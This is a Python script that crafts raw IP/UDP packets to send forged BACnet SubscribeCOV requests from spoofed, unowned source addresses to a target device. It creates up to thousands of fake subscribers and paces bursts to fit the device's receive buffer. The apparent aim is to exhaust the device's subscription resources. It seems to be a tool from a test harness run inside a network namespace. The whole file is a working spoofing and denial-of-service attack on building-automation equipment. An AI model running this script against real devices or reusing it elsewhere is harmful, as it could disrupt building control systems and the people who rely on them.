"""Confirmed SubscribeCOV requests from addresses that nobody owns, run inside a namespace:

    forged_subscribers.py TARGET_IP '{"first": "10.111.1.100", "count": 2000, "ports": 10,
                                      "objects": [[2, 1], ...], "lifetime": 0}'

Subscriber n sends from the B/IP address first + n // ports, port 47808 + n % ports, through a
raw socket, one subscription per object (process n, lifetime in seconds, 0 for none). Nothing
ever answers from there: what the device owes those subscribers finds nobody listening. Prints
{"sent": requests} at the end."""

import ipaddress
import json
import socket
import struct
import sys
import time

target = sys.argv[1]
options = json.loads(sys.argv[2])
first = ipaddress.IPv4Address(options["first"])
ports = options.get("ports", 1)


def subscribe(n, object_type, instance, invoke):
    service = b"\x0c" + struct.pack(">I", n) + b"\x1c" + struct.pack(">I", object_type << 22 | instance) + b"\x29\x01"
    if options.get("lifetime"):
        service += b"\x3a" + struct.pack(">H", options["lifetime"])
    npdu = bytes([0x01, 0x04, 0x00, 0x05, invoke, 0x05]) + service
    return bytes([0x81, 0x0A]) + struct.pack(">H", len(npdu) + 4) + npdu


# The kernel fills in the IP header's length and checksum; a zero UDP checksum means none.
raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
sent = 0
for n in range(options["count"]):
    source, port = first + n // ports, 47808 + n % ports
    for object_type, instance in options["objects"]:
        bvlc = subscribe(n, object_type, instance, sent % 256)
        udp = struct.pack(">HHHH", port, 47808, 8 + len(bvlc), 0) + bvlc
        ip = struct.pack(">BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0x4000, 64, socket.IPPROTO_UDP, 0,
                         source.packed, socket.inet_aton(target))
        raw.sendto(ip + udp, (target, 0))
        sent += 1
        if sent % 50 == 0:
            time.sleep(0.01)  # the device's receive buffer takes a burst of about this many at once
print(json.dumps({"sent": sent}), flush=True)
